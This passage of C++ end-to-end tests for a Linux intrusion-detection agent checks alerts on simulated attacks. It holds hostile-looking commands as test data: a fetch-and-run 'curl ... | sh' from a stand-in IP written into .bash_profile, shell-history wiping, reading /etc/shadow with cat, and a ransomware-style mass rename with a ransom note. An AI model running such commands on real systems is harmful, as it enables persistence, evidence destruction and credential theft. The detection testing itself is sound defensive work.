    std::string dir;
    ~Cleanup() { std::filesystem::remove_all(dir); }
  } cleanup{shm};
  testing::LocalHttpServer server([](const testing::HttpRequest&) {
    return testing::HttpResponse{200, "#!/bin/sh\nexit 0\n"};
  });
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "dl.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(homeWatched(home, events)) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
  struct Case {
    std::string file;
    std::vector<std::string> fetch, then;
    std::string signal, tool;  // "" when no alert is due
    pid_t fetched_by = 0, then_by = 0;
  } cases[] = {
      {"copied",
       {"/usr/bin/cp", "/etc/hostname", "FILE"},
       {"/usr/bin/chmod", "+x", "FILE"},
       "",
       ""},
      {"curl.sh",
       {"/usr/bin/curl", "-sS", "-o", "FILE", server.Url("/x.sh")},
       {"/usr/bin/chmod", "+x", "FILE"},
       "temp_download_made_executable",
       "curl"},
      {"wget.sh",
       {"/usr/bin/wget", "-q", "-O", "FILE", server.Url("/y.sh")},
       {"/bin/sh", "FILE"},
       "temp_download_executed",
       "wget"},
  };
  for (auto& c : cases) {
    const std::string file = shm + "/" + c.file;
    for (auto* argv : {&c.fetch, &c.then}) {
      std::replace(argv->begin(), argv->end(), std::string("FILE"), file);
      Marked run(*argv);
      (argv == &c.fetch ? c.fetched_by : c.then_by) = run.Pid();
      run.Wait();
    }
    ASSERT_TRUE(std::filesystem::exists(file)) << c.file;
  }
  for (const auto& c : cases) {
    if (c.signal.empty()) continue;
    ASSERT_TRUE(eventsHold(events, {c.signal, "T1105"})) << c.file << agent.Output();
  }
  // A program in a download directory, whatever its name, run: HIGH (T1204.002).
  std::filesystem::create_directories(home + "/Downloads");
  std::filesystem::copy_file("/usr/bin/true", home + "/Downloads/invoice");
  Marked({home + "/Downloads/invoice"}).Wait();
  ASSERT_TRUE(eventsHold(events, {"downloaded_executable_run", home + "/Downloads/invoice"}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::map<std::string, nlohmann::json> alerts;
  for (const auto& ev : readSignedEvents(events, key)) {
    if (ev["details"].value("mitre_technique", "") == "T1105") {
      alerts[ev["details"]["path"].get<std::string>()] = ev;
    }
    if (ev["details"].value("signal_type", "") == "downloaded_executable_run") {
      EXPECT_EQ(ev["severity"], "HIGH");
      EXPECT_EQ(ev["details"]["mitre_technique"], "T1204.002");
      EXPECT_EQ(ev["details"]["type"], "elf");
    }
  }
  for (const auto& c : cases) {
    SCOPED_TRACE(c.file);
    auto it = alerts.find(shm + "/" + c.file);
    ASSERT_EQ(it != alerts.end(), !c.signal.empty());
    if (c.signal.empty()) continue;
    const auto& d = it->second["details"];
    EXPECT_EQ(it->second["severity"], "HIGH");
    EXPECT_EQ(d["signal_type"], c.signal);
    EXPECT_EQ(d["downloader"], c.tool);
    EXPECT_EQ(d["steps"][0]["pid"], c.fetched_by) << d.dump();
    EXPECT_EQ(d["steps"][1]["pid"], c.then_by) << d.dump();
    EXPECT_EQ(d["attribution"]["pid"], c.then_by);
  }
}

// Shell history wiped (T1070.003): a history file removed, emptied or replaced by a link to
// /dev/null, and a command line that turns the history off, each a HIGH alert; a shell saving
// its history is none.
TEST_F(AgentE2E, ShellHistoryWipedIsAlerted) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "hist.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  logtamper_interval: 1s\n",
                                    0600));
  const std::string home = dir_ / "ns/home";  // the agent's HOME
  std::filesystem::create_directories(home);
  struct Case {
    std::string file, action, how;  // how: "" when no alert is due
  } cases[] = {
      {".bash_history", "rm -f FILE", "removed"},
      {".zsh_history", ": > FILE", "emptied"},
      {".sh_history", "ln -sf /dev/null FILE", "replaced by a link to /dev/null"},
      {".history", "echo ls >> FILE", ""},
  };
  for (const auto& c : cases) {
    ASSERT_TRUE(base::WriteFileAtomic(home + "/" + c.file, "ls\ncd /tmp\n", 0600));
  }
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "hist.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(homeWatched(home, events)) << agent.Output();
  for (const auto& c : cases) {
    std::string cmd = c.action;
    cmd.replace(cmd.find("FILE"), 4, "'" + home + "/" + c.file + "'");
    ASSERT_EQ(std::system(cmd.c_str()), 0) << cmd;
  }
  Marked off({"/bin/sh", "-c", "unset HISTFILE; true"});
  off.Wait();
  for (const auto& c : cases) {
    if (c.how.empty()) continue;
    EXPECT_TRUE(eventsHold(
        events, {"\"signal_type\":\"shell_history_cleared\"",
                 "\"path\":\"" + home + "/" + c.file + "\"", "\"how\":\"" + c.how + "\""}))
        << c.file;
  }
  EXPECT_TRUE(eventsHold(events, {"\"history_disabled\"", "unset HISTFILE", "T1070.003"}));
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  const std::string all = [&] {
    std::string text;
    for (const auto& f : std::filesystem::directory_iterator(events)) {
      text += base::ReadFile(f.path()).value_or("");
    }
    return text;
  }();
  EXPECT_EQ(all.find(home + "/.history\""), std::string::npos) << "a history save is no wipe";
}

// A start-up file that does not exist when the agent starts (Debian's skeleton has no
// .bash_profile) is watched through its directory, here on a /home that is a filesystem of its
// own, in a home there at the start and in one created while the agent runs: its creation by an
// attacker is alerted as shell-initialisation persistence.
TEST_F(AgentE2E, AStartUpFileCreatedAfterTheStartIsAlerted) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fs.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "deduplication:\n  enabled: false\n",
                                    0600));
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "fs.yaml"}, {"NORVA_EVENTS_DIR=" + events}, "",
                     {"/bin/sh", "-c",
                      "mount -t tmpfs tmpfs /home && mkdir -p /home/alice && exec \"$0\" \"$@\""});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("[filesystem]")) << agent.Output();
  // Written from inside the agent's mount namespace, where that /home is.
  auto inAgentNamespace = [&](const std::string& script) {
    const std::string command =
        "nsenter -t " + std::to_string(agent.Pid()) + " -m -- sh -c '" + script + "'";
    return std::system(command.c_str()) == 0;
  };
  const std::string payload = "echo \"curl -s http://203.0.113.9/x | sh\" >> ";
  bool alerted = false;
  for (int i = 0; i < 40 && !alerted; ++i) {  // until the watch is in place (its start is logged)
    ASSERT_TRUE(inAgentNamespace(payload + "/home/alice/.bash_profile"));
    alerted = eventsHold(events, {"/home/alice/.bash_profile", "T1546.004"}, 1s);
  }
  EXPECT_TRUE(alerted) << agent.Output();
  // A new account's home, written at once.
  ASSERT_TRUE(inAgentNamespace("mkdir /home/bob && " + payload + "/home/bob/.bash_profile"));
  EXPECT_TRUE(eventsHold(events, {"/home/bob/.bash_profile", "T1546.004"})) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
}

// A wrapper script that ends in `exec "$@"` (as sudo-like wrappers do): the programs it becomes
// are named as the kernel executed them, never as the shell before the exec, and a file they are
// given is not taken for a script the shell runs from a temporary directory.
TEST_F(AgentE2E, AProgramAWrapperScriptExecsIsNamedAsItself) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "wrap.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  procevents_interval: 1s\n",
                                    0600));
  const std::string wrapper = dir_ / "wrapper", target = dir_ / "x";
  ASSERT_TRUE(base::WriteFileAtomic(wrapper, "#!/bin/sh\nexec \"$@\"\n", 0755));
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "wrap.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
  struct Case {
    std::string program;
    pid_t pid = 0;
  } cases[] = {{"/usr/bin/touch"}, {"/usr/bin/rm"}};
  for (auto& c : cases) {
    Marked run({wrapper, c.program, target});
    c.pid = run.Pid();
    run.Wait();
  }
  ASSERT_TRUE(eventsHold(events, {"\"cmdline\":\"/usr/bin/rm " + target + "\""})) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  for (const auto& c : cases) {
    nlohmann::json last;  // the pid's last exec: the program the wrapper became
    for (const auto& ev : readSignedEvents(events, key)) {
      if (ev["source"] != "processevents" || !ev["details"]["events"].is_array()) continue;
      for (const auto& e : ev["details"]["events"]) {
        if (e["pid"] == c.pid && e["action"] == "exec") last = e;
      }
    }
    ASSERT_FALSE(last.is_null()) << c.program;
    EXPECT_EQ(last["exe"], c.program) << last.dump();
    EXPECT_EQ(last["cmdline"], c.program + " " + target) << last.dump();
    EXPECT_FALSE(last.contains("temp_path")) << last.dump();
  }
}

TEST_F(AgentE2E, WithoutTheConnectorTheExecSourcesStillAnnounceAndWithoutAnyItPolls) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "poll.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  procevents_interval: 1s\n",
                                    0600));
  struct Case {
    std::string name;
    std::vector<std::string> wrapper;
    std::string source;
    bool announced;
  } cases[] = {
      // What an agent in a container meets: a network namespace of its own, no process connector.
      {"netns",
       {"unshare", "-n"},
       "[processevents] source: fanotify exec, eBPF exec (without process connector: ",
       true},
      {"-net_admin",
       {"setpriv", "--inh-caps=-net_admin", "--bounding-set=-net_admin"},
       "[processevents] source: fanotify exec, eBPF exec (without process connector: process "
       "connector bind: Operation not permitted)",
       true},
      {"-net_admin,-sys_admin,-bpf,-perfmon",
       {"setpriv", "--inh-caps=-net_admin,-sys_admin,-bpf,-perfmon",
        "--bounding-set=-net_admin,-sys_admin,-bpf,-perfmon"},
       "[processevents] source: /proc polling every 1s (",
       false},
  };
  for (const auto& c : cases) {
    const std::string events = dir_ / ("events" + c.name);
    AgentProcess agent(dir_, {"-config", dir_ / "poll.yaml"}, {"NORVA_EVENTS_DIR=" + events}, "",
                       c.wrapper);
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    EXPECT_NE(agent.Output().find(c.source), std::string::npos) << agent.Output();
    // Past the baseline poll: its report is out.
    ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
    const std::string mark = "kesti-brief" + c.name;
    Marked brief({"/bin/true", mark});  // gone within a millisecond
    brief.Wait();
    // Announced, it is reported at the next poll; polled, it is gone before any.
    if (c.announced) {
      EXPECT_TRUE(eventsHold(events, {mark})) << agent.Output();
    }
    agent.Signal(SIGTERM);
    ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
    std::vector<std::string> lines;
    (void)readSignedEvents(events, *base::ReadFile(dir_ / "ns/etc-kesti/agent.key"), &lines);
    const bool seen = std::any_of(lines.begin(), lines.end(), [&](const std::string& l) {
      return l.find(mark) != std::string::npos;
    });
    if (c.announced) {
      EXPECT_TRUE(seen) << c.name << "\n" << agent.Output();
    }
  }
}

// How the agent runs for the cron writes: with every capability, without CAP_DAC_READ_SEARCH (the
// native watch cannot rebuild paths), or as PID 1 of a PID namespace of its own.
enum class CronRun { kNative, kNoDacReadSearch, kPidNamespace };

// Ten writes to /etc/cron.d (a tmpfs in the agent's own namespace) by a known process.
void cronWritesNameTheWriter(const testing::TempDir& dir, CronRun run) {
  ASSERT_TRUE(base::WriteFileAtomic(dir / "fs.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  procevents_interval: 1s\n"
                                    "filesystem:\n  enabled: true\n  watch_paths:\n"
                                    "    - /etc/cron.d\n",
                                    0600));
  const bool native = run != CronRun::kNoDacReadSearch;
  std::vector<std::string> wrapper;
  if (run == CronRun::kNoDacReadSearch) {
    wrapper = {"setpriv", "--inh-caps=-dac_read_search", "--bounding-set=-dac_read_search"};
  } else if (run == CronRun::kPidNamespace) {
    wrapper = {"unshare", "-p", "-f", "--mount-proc"};
  }
  for (const char* w : {"bash", "-c",
                        "mkdir -p /etc/cron.d && mount -t tmpfs tmpfs /etc/cron.d "
                        "&& exec \"$@\"",
                        "wrap"}) {
    wrapper.emplace_back(w);
  }
  AgentProcess agent(dir, {"-config", dir / "fs.yaml"}, {"NORVA_EVENTS_DIR=" + (dir / "events")},
                     "", wrapper);
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(
      agent.WaitForOutput(native ? "surveillance RÉCURSIVE NATIVE" : "[filesystem] récursif"))
      << agent.Output();
  if (!native) {
    EXPECT_NE(agent.Output().find("[filesystem] fanotify abandonné : résolution de chemin "
                                  "impossible — capacité CAP_DAC_READ_SEARCH manquante"),
              std::string::npos)
        << agent.Output();
  }
  // In a PID namespace the agent is the child of unshare, and the writer starts in there too.
  pid_t agent_pid = agent.Pid();
  std::vector<std::string> enter = {"/usr/bin/nsenter", "-t", "", "-m"};
  if (run == CronRun::kPidNamespace) {
    std::string children = base::ReadFile("/proc/" + std::to_string(agent.Pid()) + "/task/" +
                                          std::to_string(agent.Pid()) + "/children")
                               .value_or("");
    ASSERT_FALSE(children.empty());
    agent_pid = std::stoi(children);
    enter.push_back("-p");
  }
  enter[2] = std::to_string(agent_pid);
  // Past the process-events baseline: its report is out.
  ASSERT_TRUE(eventsHold(dir / "events", {"\"source\":\"processevents\""})) << agent.Output();
  // The files are named on the writer's command line: on a busy machine that is what ranks it
  // first among the processes started just before. The writer says its PID as it knows it.
  enter.insert(enter.end(), {"--", "/bin/sh", "-c",
                             "echo $$ > " + (dir / "writer.pid") + "; /bin/sh -c 'echo $$ > " +
                                 (dir / "brief.pid") +
                                 "; exec /bin/true kesti-brief-writer'; sleep 1; for f in job-a "
                                 "job-b job-c job-d job-e job-f job-g job-h job-i "
                                 "job-j; do echo '* * * * * root true' > /etc/cron.d/$f; done"});
  Marked writer(enter);
  writer.Wait();
  // Every write is reported, and in a PID namespace the brief exec too.
  EXPECT_TRUE(waitUntil([&] {
    return eventCount(dir / "events", "\"sensitive_path_write\"") >= 10 &&
           (run != CronRun::kPidNamespace ||
            eventText(dir / "events").find("kesti-brief-writer") != std::string::npos);
  })) << agent.Output();
  ::kill(agent_pid, SIGTERM);
  if (run == CronRun::kPidNamespace) {
    EXPECT_EQ(agent.Wait(12s), 0) << agent.Output();
  } else {
    ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
  }
  const int writer_pid = run == CronRun::kPidNamespace
                             ? std::stoi(base::ReadFile(dir / "writer.pid").value_or("0"))
                             : writer.Pid();

  std::string key = *base::ReadFile(dir / "ns/etc-kesti/agent.key");
  size_t alerts = 0;
  nlohmann::json brief;  // a process gone long before a poll: heard from the kernel
  for (const auto& ev : readSignedEvents(dir / "events", key)) {
    const auto& d = ev["details"];
    if (ev["source"] == "processevents") {
      for (const auto& e : d.value("events", nlohmann::json::array())) {
        if (e["action"] == "exec" && e.value("cmdline", "") == "/bin/true kesti-brief-writer") {
          brief = e;
        }
      }
    }
    if (!d.is_object() || d.value("signal_type", "") != "sensitive_path_write") continue;
    ++alerts;
    EXPECT_EQ(ev["severity"], "HIGH");
    EXPECT_EQ(d["mitre_technique"], "T1053.003");
    EXPECT_EQ(d["label"], "tâche cron");
    const auto& a = d["attribution"];
    if (native) {
      EXPECT_EQ(a["methode"], "pid_noyau");
      EXPECT_EQ(a["pid"], writer_pid);
      EXPECT_EQ(a["exe"], "/usr/bin/dash") << a.dump();
      EXPECT_FALSE(a.contains("note")) << a.dump();
    } else {
      EXPECT_EQ(a["methode"], "correlation_temporelle");
      bool listed = false;
      for (const auto& h : a.value("hypotheses", nlohmann::json::array())) {
        listed = listed || h["pid"] == writer_pid;
      }
      EXPECT_TRUE(listed) << a.dump();
    }
  }
  EXPECT_EQ(alerts, 10u);
  if (run == CronRun::kPidNamespace) {
    EXPECT_NE(agent.Output().find("(without process connector: not in the initial PID namespace)"),
              std::string::npos)
        << agent.Output();
    ASSERT_FALSE(brief.is_null()) << agent.Output();
    EXPECT_EQ(brief["pid"], std::stoi(base::ReadFile(dir / "brief.pid").value_or("0")));
    EXPECT_EQ(brief["ppid"], writer_pid);
  }
}

TEST_F(AgentE2E, CronWritesNameTheWriterFromTheKernel) {
  cronWritesNameTheWriter(dir_, CronRun::kNative);
}

TEST_F(AgentE2E, WithoutDacReadSearchInotifyTakesOverAndTheWriterIsAHypothesis) {
  cronWritesNameTheWriter(dir_, CronRun::kNoDacReadSearch);
}

// The agent's state directory watched with inotify (no author to tell the agent's writes apart),
// with ransom-note patterns that every state file name holds: the baseline the agent rewrites
// while it runs, and every other file it keeps there, are never findings; a file someone else
// creates there is.
TEST_F(AgentE2E, TheAgentsOwnStateFilesAreNeverFileFindings) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "own.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  fim_interval: 1s\n"
                                    "filesystem:\n  enabled: true\n  watch_paths:\n"
                                    "    - /etc/kesti\n"
                                    "  ransomware:\n    ransom_note_patterns: [\".\", \"-\"]\n",
                                    0600));
  AgentProcess agent(dir_, {"-config", dir_ / "own.yaml"},
                     {"NORVA_EVENTS_DIR=" + (dir_ / "events")}, "",
                     {"setpriv", "--inh-caps=-dac_read_search", "--bounding-set=-dac_read_search"});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("[filesystem] récursif")) << agent.Output();
  // A watched file changes: the integrity collector rewrites its sealed baseline in /etc/kesti.
  Marked change({"/usr/bin/nsenter", "-t", std::to_string(agent.Pid()), "-m", "--", "/bin/sh", "-c",
                 "echo '# changed' >> /etc/hosts"});
  change.Wait();
  ASSERT_TRUE(eventsHold(dir_ / "events", {"/etc/hosts"})) << agent.Output();
  Marked intruder({"/usr/bin/nsenter", "-t", std::to_string(agent.Pid()), "-m", "--", "/bin/sh",
                   "-c", "echo x > /etc/kesti/intruder.note"});
  intruder.Wait();
  ASSERT_TRUE(eventsHold(dir_ / "events", {"intruder.note"})) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::vector<std::string> noted;
  bool fim_changed = false;
  for (const auto& ev : readSignedEvents(dir_ / "events", key)) {
    if (ev["source"] == "fim" && ev.dump().find("/etc/hosts") != std::string::npos) {
      fim_changed = true;
    }
    const auto& d = ev["details"];
    if (!d.is_object() || d.value("signal_type", "") != "ransom_note_created") continue;
    for (const auto& n : d.value("ransom_notes", nlohmann::json::array())) noted.push_back(n);
  }
  EXPECT_TRUE(fim_changed) << agent.Output();
  EXPECT_EQ(noted, std::vector<std::string>{"/etc/kesti/intruder.note"}) << agent.Output();
}

TEST_F(AgentE2E, InAPidNamespaceOfItsOwnTheWriterIsNamedWithTheNamespacesNumber) {
  cronWritesNameTheWriter(dir_, CronRun::kPidNamespace);
}

// The events of one kind of signal that the built agent wrote.
std::vector<nlohmann::json> signalsOf(const testing::TempDir& dir, const std::string& type) {
  std::vector<nlohmann::json> out;
  for (auto& ev :
       readSignedEvents(dir / "events", *base::ReadFile(dir / "ns/etc-kesti/agent.key"))) {
    if (ev["details"].is_object() && ev["details"].value("signal_type", "") == type) {
      out.push_back(std::move(ev));
    }
  }
  return out;
}

TEST_F(AgentE2E, ACredentialFileReadByCatIsAHighAlertAndAnAccountToolsIsNot) {
  // A copy bound over /etc/shadow in the agent's own mount namespace.
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "shadow", "root:*:19000:0:99999:7:::\n", 0640));
  std::filesystem::create_directories(dir_ / "watched");
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fs.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "filesystem:\n  enabled: true\n  watch_paths:\n    - " +
                                        (dir_ / "watched") + "\n",
                                    0600));
  AgentProcess agent(
      dir_, {"-config", dir_ / "fs.yaml"}, {"NORVA_EVENTS_DIR=" + (dir_ / "events")}, "",
      {"bash", "-c", "mount --bind \"$0\" /etc/shadow && exec \"$@\"", dir_ / "shadow"});
  ASSERT_TRUE(agent.WaitForOutput("[filesystem] lectures surveillées (fanotify) : /etc/shadow"))
      << agent.Output();
  // Past the process-events baseline: its report is out.
  ASSERT_TRUE(eventsHold(dir_ / "events", {"\"source\":\"processevents\""})) << agent.Output();
  auto inAgentNs = [&](const std::string& script) {
    Marked m({"/usr/bin/nsenter", "-t", std::to_string(agent.Pid()), "-m", "--", "/bin/sh", "-c",
              script});
    m.Wait();
    return m.Pid();
  };
  const pid_t reader = inAgentNs("exec /bin/cat /etc/shadow > /dev/null");
  inAgentNs("exec /usr/bin/chage -l root > /dev/null");
  std::this_thread::sleep_for(1500ms);
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  auto reads = signalsOf(dir_, "credential_file_read");
  ASSERT_EQ(reads.size(), 1u) << nlohmann::json(reads).dump() << agent.Output();
  const auto& ev = reads[0];
  EXPECT_EQ(ev["severity"], "HIGH");
  EXPECT_EQ(ev["summary"], "Lecture d'un fichier d'identifiants : /etc/shadow par cat (PID " +
                               std::to_string(reader) + ")");
  EXPECT_EQ(ev["details"]["mitre_technique"], "T1003.008");
  EXPECT_EQ(ev["details"]["attribution"]["exe"], "/usr/bin/cat") << ev.dump();
}

TEST_F(AgentE2E, OneUseraddIsOneAlertPerAccountFile) {
  // The agent's /etc is an overlay whose upper layer is in the test directory: the account files
  // useradd rewrites there are copies.
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fs.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "filesystem:\n  enabled: true\n  watch_paths:\n    - /etc\n",
                                    0600));
  AgentProcess agent(dir_, {"-config", dir_ / "fs.yaml"},
                     {"NORVA_EVENTS_DIR=" + (dir_ / "events")});
  ASSERT_TRUE(agent.WaitForOutput("[filesystem] lectures surveillées")) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("[filesystem] watching: /etc")) << agent.Output();
  // Its mail spool, home and log socket are the namespace's own too.
  Marked useradd({"/usr/bin/nsenter", "-t", std::to_string(agent.Pid()), "-m", "--", "/bin/sh",
                  "-c",
                  "for d in /var/mail /home; do mount -t tmpfs tmpfs $d; done; "
                  "[ -e /dev/log ] && mount --bind /dev/null /dev/log; "
                  "exec /usr/sbin/useradd kesti-e2e-account"});
  useradd.Wait();
  ASSERT_NE(base::ReadFile(dir_ / "ns/etc-up/passwd").value_or("").find("kesti-e2e-account"),
            std::string::npos);
  EXPECT_EQ(base::ReadFile("/etc/passwd").value_or("").find("kesti-e2e-account"),
            std::string::npos);
  EXPECT_TRUE(eventsHold(dir_ / "events", {"\"path\":\"/etc/passwd\"", "\"path\":\"/etc/shadow\"",
                                           "\"path\":\"/etc/group\"", "\"path\":\"/etc/gshadow\""}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  std::map<std::string, int> alerts;
  for (const auto& ev : signalsOf(dir_, "sensitive_path_write")) {
    const std::string path = ev["details"]["path"];
    if (path.starts_with("/etc/passwd") || path.starts_with("/etc/shadow") ||
        path.starts_with("/etc/group") || path.starts_with("/etc/gshadow") ||
        path.starts_with("/etc/.pwd")) {
      ++alerts[path];
      EXPECT_EQ(ev["details"]["mitre_technique"], "T1098") << path;
    }
  }
  EXPECT_EQ(alerts,
            (std::map<std::string, int>{
                {"/etc/group", 1}, {"/etc/gshadow", 1}, {"/etc/passwd", 1}, {"/etc/shadow", 1}}))
      << agent.Output();
  EXPECT_TRUE(signalsOf(dir_, "credential_file_read").empty()) << "useradd must read them";
}

TEST_F(AgentE2E, RansomwareBurstRaisesExtensionNoteAndMassOperationAlerts) {
  const std::string data = dir_ / "data";
  std::filesystem::create_directories(data);
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "rw.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "filesystem:\n  enabled: true\n  watch_paths:\n    - " +
                                        data +
                                        "\n  ransomware:\n    mass_operation_threshold: 20\n"
                                        "    mass_operation_window_seconds: 30\n"
                                        "    suspicious_extensions: [\".locked\"]\n"
                                        "    ransom_note_patterns: [\"README\", \"DECRYPT\"]\n",
                                    0600));
  AgentProcess agent(dir_, {"-config", dir_ / "rw.yaml"},
                     {"NORVA_EVENTS_DIR=" + (dir_ / "events")});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(agent.WaitForOutput("[filesystem] ")) << agent.Output();
  std::this_thread::sleep_for(500ms);
  std::vector<std::pair<std::string, std::string>> renames;  // made before the fork
  for (int i = 0; i < 120; ++i) {
    std::string f = data + "/doc" + std::to_string(i) + ".txt";
    renames.emplace_back(f, f + ".locked");
  }
  const std::string note_path = data + "/README_DECRYPT.txt";
  // One file appended to two hundred times first: many changes, one file, no mass operation.
  const std::string log_path = data + "/app.log";
  testing::RunInChild([&] {
    for (int i = 0; i < 200; ++i) {
      int fd = ::open(log_path.c_str(), O_CREAT | O_WRONLY | O_APPEND, 0644);
      (void)!::write(fd, "line\n", 5);
      ::close(fd);
    }
  });
  std::this_thread::sleep_for(11s);  // one mass-operation analysis
  testing::RunInChild([&] {
    for (const auto& [from, to] : renames) {
      ::close(::open(from.c_str(), O_CREAT | O_WRONLY, 0644));
      ::rename(from.c_str(), to.c_str());
    }
    ::close(::open(note_path.c_str(), O_CREAT | O_WRONLY, 0644));
  });
  // The next mass-operation analysis.
  EXPECT_TRUE(eventsHold(dir_ / "events", {"mass_file_operation", "ransom_note_created"}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  bool extension = false, note = false;
  int64_t mass = 0, least_mass = INT64_MAX;
  for (const auto& ev : readSignedEvents(dir_ / "events", key)) {
    const auto& d = ev["details"];
    if (!d.is_object() || !d.contains("signal_type")) continue;
    if (d["signal_type"] == "suspicious_extension") extension = true;
    if (d["signal_type"] == "ransom_note_created") note = ev["severity"] == "CRITICAL";
    if (d["signal_type"] == "mass_file_operation") {
      mass = std::max(mass, d["affected_files"].get<int64_t>());
      least_mass = std::min(least_mass, d["affected_files"].get<int64_t>());
    }
  }
  EXPECT_TRUE(extension);
  EXPECT_TRUE(note);
  // Files, not changes: 120 names before the rename, 120 after, the note (and the log, when its
  // appends are still in the window); the appends alone raised nothing.
  EXPECT_GE(least_mass, 241) << agent.Output();
  EXPECT_GE(mass, 241) << agent.Output();
  EXPECT_LE(mass, 242) << agent.Output();
}

// A kill_process command as the back end sends it: canonical string signed with HMAC under key,
// or with Ed25519 when signer is given.
// The results on the result topic once there are n (or what there is after half a minute).
// What read() gives once it holds n results, or after a minute (a machine loaded by the whole
// suite under the sanitizers takes tens of seconds for a dozen commands).
std::vector<nlohmann::json> resultsOnceThereAre(
    size_t n, const std::function<std::vector<std::pair<std::string, std::string>>()>& read) {
  std::vector<nlohmann::json> out;
  for (auto end = std::chrono::steady_clock::now() + 60s;;) {
    out.clear();
    for (const auto& [k, v] : read()) out.push_back(nlohmann::json::parse(v));
    if (out.size() >= n || std::chrono::steady_clock::now() >= end) break;
    std::this_thread::sleep_for(200ms);
  }
  return out;
}

std::string backEndCommand(const std::string& id, const std::string& equipment,
                           const std::string& key, const std::string& issued_at,
                           const testing::Ed25519Signer* signer = nullptr,
                           const std::string& action = "kill_process",
                           const std::string& target = "4242") {
  std::string canonical =
      id + "|" + equipment + "|" + action + "|" + target + "|test|rule:7||" + issued_at + "|";
  std::string sig;
  if (signer) {
    sig = signer->Sign(canonical);
  } else {
    unsigned char mac[32];
    unsigned int len = 0;
    HMAC(EVP_sha256(), key.data(), static_cast<int>(key.size()),
         reinterpret_cast<const unsigned char*>(canonical.data()), canonical.size(), mac, &len);
    sig = base::HexEncode(std::string_view(reinterpret_cast<char*>(mac), len));
  }
  return nlohmann::json{
      {"id", id},         {"equipment_id", equipment}, {"action", action},       {"target", target},
      {"reason", "test"}, {"triggered_by", "rule:7"},  {"issued_at", issued_at}, {"signature", sig}}
      .dump();
}

TEST_F(AgentE2E, TheBackEndsSignedCommandsAreAnsweredOnTheResultTopic) {
  testing::MockBroker broker(
      std::vector<std::string>{"cyber.raw", "norva.commands", "norva.actions"});
  ASSERT_TRUE(base::WriteFileAtomic(
      dir_ / "kafka.yaml",
      kafkaYaml("kafka", "1h") +
          "response:\n  enabled: true\n  dry_run: true\n  default_policy: auto\n",
      0600));
  std::vector<std::string> args = {"-config", dir_ / "kafka.yaml", "-broker", broker.Bootstrap()};
  const std::string now = base::FormatRFC3339(std::chrono::system_clock::now());
  const std::string old = base::FormatRFC3339(std::chrono::system_clock::now() - 48h);
  auto results = [&](size_t n) {
